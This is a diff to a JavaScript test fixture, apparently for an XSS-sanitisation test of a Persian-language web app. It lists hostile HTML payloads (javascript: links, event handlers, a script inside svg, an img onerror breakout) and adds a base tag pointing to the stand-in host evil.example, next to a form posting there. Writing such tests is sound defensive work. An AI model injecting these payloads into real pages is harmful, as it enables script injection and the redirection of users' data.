@@ -10,14 +10,15 @@ const HTML_BODY =
   `<a href="javascript:window.${PWNED}=1">پیوند خطرناک</a><iframe src="javascript:window.${PWNED}=1"></iframe>` +
   `<form action="https://evil.example"><input name="p"><button>ارسال</button></form>` +
   `<div style="position:fixed;inset:0;z-index:99999;background:red">پوشش</div><object data="x"></object>` +
-  `<p onclick="window.${PWNED}=1">بند با رویداد</p><svg><script>window.${PWNED}=1</script></svg>`;
+  `<p onclick="window.${PWNED}=1">بند با رویداد</p><svg><script>window.${PWNED}=1</script></svg>` +
+  `<base href="https://evil.example/">`;
 const LINK = `javascript:window.${PWNED}=1`;
 const PICTURE_TAIL = `"><img src=x onerror="window.${PWNED}=1">`;
 
 /** Keys whose values are codes the client compares, not texts it shows. */
 const KEEP = new Set([
   'id', 'k', 'token', 'flag', 'group', 'kind', 'color', 'mode', 'date', 'h', 'code', 'before', 'slot', 'type',
-  'gender', 'theme', 'birth', 'perms', 'ok', 'push', 'ui', 'default_mode', 'custom_css', 'glass', 'radius',
+  'gender', 'theme', 'birth', 'perms', 'ok', 'push', 'ui', 'default_mode', 'custom_css', 'glass', 'radius', 'status', 'from', 'to',
 ]);
 const LINKS = new Set(['url', 'link', 'short', 'apk', 'telegram', 'instagram', 'rubika']);
 const PICTURES = new Set(['image', 'thumb', 'avatar', 'logo', 'slogo', 'src']);
